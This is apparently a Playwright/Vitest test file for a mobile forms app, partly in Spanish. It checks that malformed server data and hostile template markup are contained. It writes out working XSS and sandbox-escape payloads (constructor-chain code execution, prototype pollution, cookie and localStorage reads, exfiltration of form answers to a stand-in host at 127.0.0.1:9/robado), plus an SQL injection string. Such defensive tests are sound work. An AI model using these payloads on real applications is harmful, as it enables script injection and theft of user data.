import { afterAll, beforeEach, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { abrirTelefono, cerrarNavegador } from './soporte/telefono';
import { servidor, DEMO } from './soporte/servidor';
import { capaAbajo, entrar } from './soporte/app';
import { opcion, tocarBoton, avisoVisible } from './soporte/formulario';
import { entradasDemo, formularioDemo } from '../server/demo/catalogo';
import type { TipoPregunta } from '../coreApp/services/tiposPregunta';
import {
  abrirFormulario,
  abrirLamina,
  abrirLista,
  guardarPendiente,
  irASincronizar,
  preguntasDe,
  registros,
  respuestaEn,
  tocarFinalizar,
  vigilarPeticiones,
  deslizarFila,
} from './soporte/recorrido';

/**
 * Lo que llega mal del servidor: un formulario cuya lista de preguntas no es JSON, marcado que no compila, entradas
 * sin id, un nombre con HTML, respuestas con textos que parecen SQL o muy largos, y marcado que intenta salir de su
 * modelo. Tras cada caso la capa de carga no está y ningún registro se perdió ni se duplicó.
 */

afterAll(cerrarNavegador);
// Catalogues and answers belong to a single case. Without this reset, checks such as a single
// stored answer on the server would also count what earlier cases sent.
beforeEach(() => servidor.reiniciar());

/**
 * Compared as an exact text, so a change of wording in the app has to be repeated here.
 */
const AVISO_BLOQUE = 'Esta parte del formulario no se puede mostrar.';

const { entrada, texto, seccion, paginas, fin } = entradasDemo;

/** Una entrada sin "idPregunta", como las que un servidor con fallos puede mandar. */
const entradaSinId = (tipo: TipoPregunta, etiqueta: string, componente: string, respuesta?: unknown) => {
  // The builder asks for an id, so 0 is passed and then taken out. The result has no such key at
  // all, which is not the same as an entry whose id is 0.
  const { idPregunta: _id, ...resto } = entrada(0, tipo, etiqueta, componente, { respuesta });
  return resto;
};

/** Un formulario del catálogo con esa lista de preguntas, o con ese texto tal cual como "constructor". */
function formulario(idformulario: number, nombre: string, preguntas: string | unknown[]) {
  // The text has to replace the list after the demo form is built, because the later key wins in
  // the spread. It then reaches the phone exactly as written, broken or not.
  return typeof preguntas === 'string'
    ? { ...formularioDemo(idformulario, nombre, []), constructor: preguntas }
    : formularioDemo(idformulario, nombre, preguntas);
}

/** Un formulario corto y sano: un texto, un área de texto y FINALIZAR. */
const sano = (idformulario: number, nombre: string) =>
  formulario(idformulario, nombre, [
    seccion(1, nombre),
    texto(2, 'Cliente'),
    entradasDemo.area(3, 'Notas'),
    fin(4),
  ]);

/**
 * Un teléfono que entra con el catálogo dado y anota cada petición que sale de la página. El servidor lo entrega
 * sin revisar su marcado: estas pruebas son de las defensas del propio teléfono.
 */
async function conCatalogo(formularios: unknown[]) {
  await servidor.catalogo(DEMO.email, formularios, { sinRevisar: true });
  const t = await abrirTelefono();
  // Watching starts before the first navigation, so the loading of the app and the login are
  // covered too. The catalogue was published earlier still, to be ready when the phone asks for it
  // on entering.
  const peticiones = vigilarPeticiones(t.page);
  await t.page.goto('/');
  await entrar(t.page);
  return { ...t, peticiones };
}

const campo = (page: Page, etiqueta: string) => page.getByLabel(etiqueta, { exact: true }).first();
/** El área de texto por su etiqueta (con texto dentro, su nombre accesible ya no es sólo la etiqueta). */
const area = (page: Page, etiqueta: string) =>
  page.locator('ion-textarea', { hasText: etiqueta }).locator('textarea').first();
/** sinCapa: la capa de carga se quita (no queda puesta con el aviso). */
const sinCapa = (page: Page) => expect.poll(() => page.getByTestId('capa-carga').count()).toBe(0);

async function continuarPendiente(page: Page): Promise<void> {
  await abrirLista(page, 'pendientes');
  const item = page.getByTestId('pendiente').first();
  await deslizarFila(item);
  await item.getByTestId('continuar').tap();
  await page.waitForURL(/#\/home\/form/);
  await capaAbajo(page);
}

describe('formularios dañados', () => {
  it('una lista de preguntas que no es JSON: el aviso de la pantalla, sin capa, y se puede volver', async () => {
    const { page, context } = await conCatalogo([
      formulario(151, 'Formulario dañado', '[{"idPregunta": 1, "tipo": "INPUT TEXT", '),
      sano(152, 'Formulario sano'),
    ]);
    await abrirFormulario(page, 'Formulario dañado');
    await page.getByText('Este formulario no se puede abrir', { exact: false }).waitFor({ state: 'visible' });
    await sinCapa(page);
    await page.screenshot({ path: '/tmp/fallos-entrada-danado.png' });
    await page.getByRole('button', { name: 'Volver a los formularios' }).tap();
    await page.waitForURL(/#\/home\/carrusel/);
    await capaAbajo(page);
    // Trying to open the damaged form must not leave an empty record behind.
    expect(await registros(page)).toEqual([]);

    // El otro formulario del catálogo sigue abriéndose y guardando.
    await abrirFormulario(page, 'Formulario sano');
    await campo(page, 'Cliente').fill('Sigue bien');
    await guardarPendiente(page);
    // There is one record and it belongs to form 152, with the answer under question 2, the id
    // that "Cliente" has in every form built by the sano helper.
    expect((await registros(page)).map((r) => [r.fk_idForm, respuestaEn(r, 2)])).toEqual([
      [152, 'Sigue bien'],
    ]);
    await context.close();
  });

  it('marcado que no compila en una entrada: su bloque muestra el aviso, el otro funciona y el registro se guarda', async () => {
    const primero = [
      seccion(1, 'Datos'),
      ...Array.from({ length: 18 }, (_v, i) => texto(i + 2, `Dato ${i + 2}`)),
      paginas(20),
    ];
    const roto = entrada(21, 'INPUT TEXT', 'Rota', '<div class="pregunta" v-if="hash[">rota', {
      respuesta: 'sin tocar',
    });
    const segundo = [roto, texto(22, 'Dato 22'), fin(23)];
    const { page, context } = await conCatalogo([
      formulario(153, 'Con marcado roto', [...primero, ...segundo]),
    ]);
    await abrirFormulario(page, 'Con marcado roto');
    await campo(page, 'Dato 2').fill('primer bloque');
    // El bloque 2, dibujado de antemano y oculto, ya lleva su aviso: en el bloque a la vista no se ve ninguno.
    expect(await page.locator('.marcado-roto:visible').count()).toBe(0);
    await tocarBoton(page, 'Siguiente');
    await expect.poll(() => page.locator('.marcado-roto p').textContent()).toBe(AVISO_BLOQUE);
    await sinCapa(page);
    await page.screenshot({ path: '/tmp/fallos-entrada-roto.png' });

    await guardarPendiente(page);
    const [r] = await registros(page);
    expect(r.estado).toBe(1);
    expect(respuestaEn(r, 2)).toBe('primer bloque');
    expect(preguntasDe(r).find((q) => q.idPregunta === 21)).toEqual(roto);
    expect(preguntasDe(r)).toHaveLength(23);

    // Continuado, el primer bloque vuelve con lo escrito.
    await continuarPendiente(page);
    await expect.poll(() => campo(page, 'Dato 2').inputValue()).toBe('primer bloque');
    expect(await page.locator('.marcado-roto:visible').count()).toBe(0);
    expect(await registros(page)).toHaveLength(1);
    await context.close();
  });

  it('entradas sin id: el formulario se abre y se guarda, y el registro conserva lo que puede', async () => {
    const preguntas = [
      entradaSinId('PANEL', 'Encabezado', '<p class="sin-id">Encabezado sin id</p>'),
      texto(1, 'Cliente'),
      entradaSinId('INPUT TEXT', 'Nota', '<p class="sin-id">Nota sin id</p>', 'nota del servidor'),
      fin(2),
    ];
    const { page, context } = await conCatalogo([formulario(154, 'Entradas sin id', preguntas)]);
    await abrirFormulario(page, 'Entradas sin id');
    await expect
      .poll(() => page.locator('.sin-id').allTextContents())
      .toEqual(['Encabezado sin id', 'Nota sin id']);
    await campo(page, 'Cliente').fill('Con ids a medias');
    await guardarPendiente(page);

    const todos = await registros(page);
    expect(todos).toHaveLength(1);
    const guardadas = preguntasDe(todos[0]);
    expect(respuestaEn(todos[0], 1)).toBe('Con ids a medias');
    expect(guardadas.some((q) => q.idPregunta === 2)).toBe(true);
    // Las dos entradas sin id comparten lugar en el mapa: queda la última.
    const sinId = guardadas.filter((q) => q.idPregunta === undefined);
    expect(sinId.map((q) => q.etiqueta)).toEqual(['Nota']);

    await continuarPendiente(page);
    await expect.poll(() => campo(page, 'Cliente').inputValue()).toBe('Con ids a medias');
    await tocarFinalizar(page);
    await page.waitForURL(/#\/home\/carrusel/);
    await capaAbajo(page);
    await expect.poll(async () => (await registros(page)).map((r) => r.estado)).toEqual([3]);
    const [enServidor] = await servidor.respuestas();
    expect(enServidor.veces).toBe(1);
    await context.close();
  });
});

describe('textos del servidor y del usuario', () => {
  it('un nombre con HTML se muestra como texto en el carrusel y en las listas, y nunca se ejecuta', async () => {
    const nombre = `<img src=x onerror="fetch('/robado-nombre')">Promo <b>Verano</b>`;
    const { page, context, peticiones } = await conCatalogo([sano(155, nombre)]);
    const nombreCarrusel = page.getByTestId('carrusel-nombre');
    await expect.poll(async () => (await nombreCarrusel.textContent())?.trim()).toBe(nombre);
    await expect.poll(() => page.locator('.lamina__nombre').first().textContent()).toBe(nombre);
    expect(
      await page.locator('.lamina__nombre img, .lamina__nombre b, [data-testid=carrusel-nombre] *').count(),
    ).toBe(0);
    await page.screenshot({ path: '/tmp/fallos-entrada-nombre.png' });

    await abrirLamina(page);
    await campo(page, 'Cliente').fill('Cliente HTML');
    await guardarPendiente(page);
    await abrirLista(page, 'pendientes');
    const pendiente = page.getByTestId('pendiente').first();
    await expect.poll(() => pendiente.textContent()).toContain(nombre);
    expect(await pendiente.locator('img, b').count()).toBe(0);

    // Terminado sin red, espera en la pantalla de sincronizar con su nombre como texto.
    await deslizarFila(pendiente);
    await pendiente.getByTestId('continuar').tap();
    await page.waitForURL(/#\/home\/form/);
    await capaAbajo(page);
    await context.setOffline(true);
    await tocarFinalizar(page);
    await avisoVisible(page, 'DISPOSITIVO SIN RED, FORMULARIO GUARDADO');
    await page.waitForURL(/#\/home\/carrusel/);
    await capaAbajo(page);
    await context.setOffline(false);
    await irASincronizar(page);
    const esperando = page.getByTestId('por-enviar').first();
    await expect.poll(() => esperando.textContent()).toContain(nombre);
    expect(await esperando.locator('img, b').count()).toBe(0);

    await opcion(page, 'Sincronizar todos');
    await page.waitForURL(/#\/home\/carrusel/);
    await capaAbajo(page);
    await expect.poll(async () => (await registros(page)).map((r) => r.estado)).toEqual([3]);
    await abrirLista(page, 'finalizados');
    const enviado = page.getByTestId('finalizado').first();
    await expect.poll(() => enviado.textContent()).toContain(nombre);
    expect(await enviado.locator('img, b').count()).toBe(0);

    expect(peticiones.urls.filter((u) => /robado|\/x$/.test(u))).toEqual([]);
    expect(await page.evaluate(() => document.querySelectorAll('img[src="x"]').length)).toBe(0);
    expect(await servidor.respuestas()).toHaveLength(1);
    await context.close();
  });

  it('textos como SQL y de 100.000 caracteres se guardan, se continúan y se envían intactos', async () => {
    const sql = `'); DROP TABLE detalle_form; --`;
    const trozo = `Línea «${sql}» con "comillas", % y & + ñandú ☕ \\ fin\n`;
    const largo = trozo.repeat(Math.ceil(100_000 / trozo.length)).slice(0, 100_000);
    expect(largo).toHaveLength(100_000);
    const { page, context, errores } = await conCatalogo([sano(156, 'Textos difíciles')]);
    await abrirFormulario(page, 'Textos difíciles');
    await campo(page, 'Cliente').fill(sql);
    await area(page, 'Notas').fill(largo);
    await guardarPendiente(page);
    const [pendiente] = await registros(page);
    expect(respuestaEn(pendiente, 2)).toBe(sql);
    expect(respuestaEn(pendiente, 3)).toBe(largo);

    await continuarPendiente(page);
    await expect.poll(() => campo(page, 'Cliente').inputValue()).toBe(sql);
    await expect.poll(() => area(page, 'Notas').inputValue()).toBe(largo);
    await tocarFinalizar(page);
    await page.waitForURL(/#\/home\/carrusel/);
    await capaAbajo(page);

    const todos = await registros(page);
    expect(todos.map((r) => [r.id_detalleForm, r.estado])).toEqual([[pendiente.id_detalleForm, 3]]);
    const guardadas = await servidor.respuestas();
    expect(guardadas).toHaveLength(1);
    expect(guardadas[0].veces).toBe(1);
    const porId = new Map(
      (guardadas[0].respuestas as Array<{ idpregunta: number; respuesta: unknown }>).map((a) => [
        a.idpregunta,
        a.respuesta,
      ]),
    );
    expect(porId.get(2)).toBe(sql);
    expect(porId.get(3)).toBe(largo);
    expect(errores).toEqual([]);
    await context.close();
  });
});

describe('marcado que intenta salir de su modelo', () => {
  // La otra dirección a la que el autor hostil quiere llegar; ninguna petición debe nombrarla.
  const fuera = 'http://127.0.0.1:9/robado';
  // A piece of code written into many of the markups below. If any of it ran, the request would
  // carry the word that the cases search for among the noted addresses.
  const robar = `fetch('${fuera}')`;
  /** Un intento por clase de ataque, tal como lo escribiría un autor hostil; cada uno deja el aviso del bloque. */
  const intentos: Array<{ caso: string; marcado: string }> = [
    {
      caso: 'una referencia de función con un método abreviado',
      marcado: `<p :ref="({ r(e) { e && e.ownerDocument.defaultView.${robar} } }).r">x</p>`,
    },
    {
      caso: 'un gancho de vnode',
      marcado: `<p :onVnodeMounted="({ r(v) { v.el.ownerDocument.defaultView.${robar} } }).r">x</p>`,
    },
    {
      caso: 'un manejador ligado como atributo',
      marcado: `<ion-button :onClick="({ r(e) { e.view.${robar} } }).r">Tocar</ion-button>`,
    },
    {
      caso: 'component :is con una plantilla propia',
      marcado: `<component :is="{ template: '<img src=${fuera}>' }"></component>`,
    },
    {
      caso: 'una imagen que saca las respuestas',
      marcado: `<img :src="'${fuera}?' + JSON.stringify(hash)" alt="">`,
    },
    { caso: 'un fondo de otro sitio', marcado: `<div style="background-image:url(${fuera})">x</div>` },
    { caso: 'meta refresh', marcado: `<meta http-equiv="refresh" content="0;url=${fuera}">` },
    { caso: 'form action', marcado: `<form action="${fuera}"><button>Enviar</button></form>` },
    {
      caso: 'component is="style"',
      marcado: `<component is="style">ion-content { display: none }</component>`,
    },
    {
      caso: 'la contaminación de Object.prototype',
      marcado: `<ion-button @click="({})['constr'+'uctor']['proto'+'type'].x = 1">Tocar</ion-button>`,
    },
    {
      caso: 'un bloque estático de clase',
      marcado: `<p :title="(class { static { document.title = 'x' } })">x</p>`,
    },
    {
      caso: '$patch de la tienda',
      marcado: `<ion-button @click="$patch({ guardar: 1 })">Tocar</ion-button>`,
    },
    { caso: 'guardar en cada dibujo', marcado: `<p>{{ guardar(1) }}</p>` },
    { caso: 'window', marcado: `{{ window && window.location.href }}` },
    { caso: 'localStorage', marcado: `{{ localStorage && localStorage.getItem('userLogin') }}` },
    { caso: 'document.cookie', marcado: `{{ document && document.cookie }}` },
    { caso: 'fetch', marcado: `{{ fetch && ${robar} }}` },
    { caso: 'globalThis', marcado: `{{ globalThis.${robar} }}` },
    {
      caso: 'la cadena de constructores',
      marcado: `{{ estado.constructor.constructor("return ${robar}")() }}`,
    },
    {
      caso: 'la cadena de constructores con nombres calculados',
      marcado: `{{ hash[2]['constr' + 'uctor']['constr' + 'uctor']("return ${robar}")() }}`,
    },
    {
      caso: 'la ventana del evento de un toque',
      marcado: `<ion-button @click="hash[2].respuesta = $event.view.${robar}">Tocar</ion-button>`,
    },
  ];

  /** Lo que un intento podría haber cambiado en la página: título, dirección, prototipos, estilos de la aplicación. */
  const huellas = (page: Page) =>
    page.evaluate(() => ({
      titulo: document.title,
      prototipo: Object.getOwnPropertyNames(Object.prototype).sort().join(','),
      contaminado: ({} as Record<string, unknown>).x !== undefined,
      estilosEnLaApp: document.querySelectorAll('#app style, #app meta, #app form, #app iframe').length,
      contenidoVisible: getComputedStyle(document.querySelector('ion-content') as Element).display !== 'none',
    }));

  // Each markup gets its own phone and its own form, so whatever one of them managed to change
  // could not affect the next.
  it.each(intentos)('$caso: el bloque muestra su aviso y nada sale de la página', async (i) => {
    const preguntas = [
      entrada(
        1,
        'PANEL',
        'Intento',
        `<div class="intento" data-testid="intento">${i.marcado}</div>`,
        undefined,
      ),
      texto(2, 'Cliente'),
      fin(3),
    ];
    const { page, context, peticiones } = await conCatalogo([formulario(157, 'Marcado curioso', preguntas)]);
    const sesion = () =>
      page.evaluate(() => {
        // The sync date is left out because it may change during the case with no fault involved;
        // the rest of the session has to match. If there is no session, the parsed null cannot be
        // destructured and the case fails here.
        const { fecha_sync: _f, ...resto } = JSON.parse(
          localStorage.getItem('userLogin') ?? 'null',
        ) as Record<string, unknown>;
        return resto;
      });
    // Both baselines are taken after login and before the form is opened, so any difference found
    // later comes from using the form.
    const antes = await sesion();
    const huellasAntes = await huellas(page);
    await abrirFormulario(page, 'Marcado curioso');
    await sinCapa(page);
    await expect.poll(() => page.locator('.marcado-roto p').textContent()).toBe(AVISO_BLOQUE);
    // The notice replaces the whole block: the harmless wrapper around the markup must not be
    // drawn either.
    expect(await page.getByTestId('intento').count()).toBe(0);
    expect(page.url()).toMatch(/#\/home\/form/);
    // Visibility is required to be true instead of being compared with the earlier reading,
    // because a style that hid the content has to fail whatever the carousel showed.
    expect(await huellas(page)).toEqual({ ...huellasAntes, contenidoVisible: true });
    // Saving must still work with the block replaced, and it gives the record of a form whose only
    // block shows the notice.
    await guardarPendiente(page);
    expect(await registros(page)).toHaveLength(1);
    expect(peticiones.urls.filter((u) => u.includes('robado'))).toEqual([]);
    expect(await sesion()).toEqual(antes);
    // The readings are repeated after leaving the form, to catch a change that appears on saving
    // or survives the screen that caused it.
    expect(await huellas(page)).toEqual(huellasAntes);
    await context.close();
  });

  it('una imagen ligada a una respuesta no pide una dirección de otro sitio, aunque el usuario la escriba', async () => {
    const preguntas = [
      entrada(
        1,
        'PANEL',
        'Vista',
        `<img data-testid="vista" :src="hash[2].respuesta" alt="Vista previa">`,
        undefined,
      ),
      texto(2, 'Cliente'),
      fin(3),
    ];
    const { page, context, peticiones } = await conCatalogo([formulario(158, 'Vista previa', preguntas)]);
    await abrirFormulario(page, 'Vista previa');
    await campo(page, 'Cliente').fill(`${fuera}.png`);
    // The attribute must be missing altogether, not merely fail to load: with no source the
    // browser has nothing to request.
    await expect.poll(() => page.getByTestId('vista').getAttribute('src')).toBeNull();
    await campo(page, 'Cliente').fill('img/qr.png');
    // A relative path typed into the same field does reach the image. This shows that the binding
    // is alive and that the missing attribute above was a decision about the address.
    await expect.poll(() => page.getByTestId('vista').getAttribute('src')).toBe('img/qr.png');
    expect(peticiones.urls.filter((u) => u.includes('robado'))).toEqual([]);
    await context.close();
  });
});
